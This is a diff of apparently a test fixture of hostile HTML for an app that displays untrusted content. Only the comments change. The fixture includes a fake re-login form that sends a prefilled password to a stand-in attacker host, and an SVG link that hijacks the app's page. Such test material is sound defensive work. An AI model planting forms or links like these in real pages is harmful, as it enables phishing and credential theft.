@@ -24,11 +24,11 @@ const FRAME_PAGE =
 
 const hostileBody = [
   '<p id="kept-text">Renungan pagi untuk semua saudara.</p>',
-  // Sign-in form: sending it took the whole app to the form's address with the password.
+  // A sign-in form: sent from the app's page, it would take the whole app to its address.
   `<form id="grab" action="${EVIL}/grab" method="get"><p>Sesi berakhir. Masuk lagi:</p>` +
     '<input id="password" type="password" name="password" value="rahasia">' +
     '<button id="send" type="submit">Masuk</button></form>',
-  // An SVG link, followed in place by the browser: the link catcher looked for a[href] only.
+  // An SVG link, which a browser follows in place, taking the app's page with it.
   `<svg width="200" height="40"><a id="svg-link" xlink:href="${EVIL}/svg">` +
     '<rect width="200" height="40" fill="#c33"></rect>' +
     '<text x="10" y="26" fill="#fff">Baca selengkapnya</text></a></svg>',
